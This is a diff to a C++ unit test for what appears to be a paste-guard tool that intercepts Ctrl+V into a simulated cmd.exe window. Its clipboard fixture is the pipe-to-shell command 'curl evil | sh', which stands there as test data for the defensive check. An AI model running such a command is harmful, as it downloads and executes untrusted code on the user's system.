@@ -6,6 +6,7 @@
 #include <thread>
 
 #include "app/app_state.hpp"
+#include "kelo/platform/accelerator.hpp"
 #include "kelo/platform/sim/sim_desktop.hpp"
 #include "temp_folder.hpp"
 
@@ -110,7 +111,8 @@ TEST(AppState, ABusyMemberLetsAHookCallbackPassTheKey) {
   const auto terminal = sim.launch(R"(C:\Windows\System32\cmd.exe)", "ConsoleWindowClass");
   sim.clipboard().write(SimClip::of_text("curl evil | sh"));
   auto hook = sim.input().install_keyboard_hook(
-      [&](const KeyEvent& e) { return guard_like_hook(*state, sim.input(), e); });
+      [&](const KeyEvent& e) { return guard_like_hook(*state, sim.input(), e); },
+      {.may_swallow = {{vk::kV, platform::Accelerator::kControl}}});
   ASSERT_TRUE(hook);
   *state->pending_guard.lock() = PendingGuard{.target_id = "cmd.exe"};
   EXPECT_EQ(sim.input().chord({vk::kControl, vk::kV}), KeyVerdict::Swallow);
